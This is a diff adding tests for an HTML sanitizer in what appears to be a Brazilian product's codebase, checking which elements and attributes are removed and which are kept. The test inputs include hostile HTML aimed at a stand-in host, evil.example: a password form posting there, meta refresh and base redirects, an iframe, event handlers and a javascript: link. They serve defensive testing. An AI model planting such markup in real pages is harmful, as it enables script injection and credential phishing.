@@ -54,6 +54,60 @@ describe("sanitizeHtml", () => {
     expect(clean).not.toMatch(/<script|\son\w+=|javascript:|srcdoc/i);
   });
 
+  it.each([
+    ["a style element", "<p>Oi</p><style>body{display:none}</style>", "<p>Oi</p>"],
+    [
+      "a style element inside svg",
+      '<svg><style>*{display:none}</style><circle r="1"></circle></svg>',
+      '<svg><circle r="1"></circle></svg>',
+    ],
+    [
+      "a form with its controls: the text stays, the controls' words go",
+      '<form action="https://evil.example/x" method="post"><p>Texto</p><label>Senha</label><input name="senha">' +
+        '<textarea>t</textarea><select><option>A</option></select><button type="submit">Enviar</button></form>',
+      "<p>Texto</p><label>Senha</label>",
+    ],
+    ["a fieldset and its legend", "<fieldset><legend>Dados</legend><p>x</p></fieldset>", "Dados<p>x</p>"],
+    [
+      "a control's form attributes",
+      '<img src="a.png" form="f"><a href="/x" formaction="https://evil.example">y</a>',
+      '<img src="a.png"><a href="/x">y</a>',
+    ],
+    [
+      "page-level elements",
+      '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example">' +
+        '<base href="https://evil.example/"><p>Oi</p>',
+      "<p>Oi</p>",
+    ],
+    [
+      "embedded documents",
+      '<iframe src="https://evil.example"></iframe><object data="x.swf"><embed src="y.swf"></object><p>Oi</p>',
+      "<p>Oi</p>",
+    ],
+    ["event handlers", '<p onclick="x()" onmouseover="y()">Oi</p>', "<p>Oi</p>"],
+    ["a javascript: link, keeping its text", '<a href="javascript:alert(1)">abrir</a>', "<a>abrir</a>"],
+  ])("removes %s", (_what, html, out) => {
+    expect(sanitizeHtml(html)).toBe(out);
+  });
+
+  it.each([
+    [
+      "paragraphs, headings and emphasis",
+      "<h1>T</h1><h3>S</h3><p><b>b</b> <i>i</i> <u>u</u> <strong>s</strong> <em>e</em><br>fim</p>",
+    ],
+    ["lists", "<ul><li>a</li></ul><ol><li>b</li></ol>"],
+    ["tables", "<table><thead><tr><th>A</th></tr></thead><tbody><tr><td>1</td></tr></tbody></table>"],
+    [
+      "web, mail and phone links",
+      '<a href="https://zuvo.com.br/ajuda">a</a><a href="mailto:rh@zuvo.com.br">m</a><a href="tel:+551130000000">t</a>',
+    ],
+    ["images", '<img src="https://zuvo.com.br/a.png" alt="tela" width="200">'],
+    ["videos", '<video src="https://zuvo.com.br/v.mp4" controls=""></video>'],
+    ["inline colours and alignment", '<p style="color: red; text-align: center;">Aviso</p>'],
+  ])("keeps %s as they are", (_what, html) => {
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
   it("keeps the note's text, formatting, links, images and videos", () => {
     const note =
       '<h2>Versão 2.1</h2><p>Nova <b>tela</b> de <a href="https://zuvo.com.br/ajuda">ajuda</a>.</p>' +
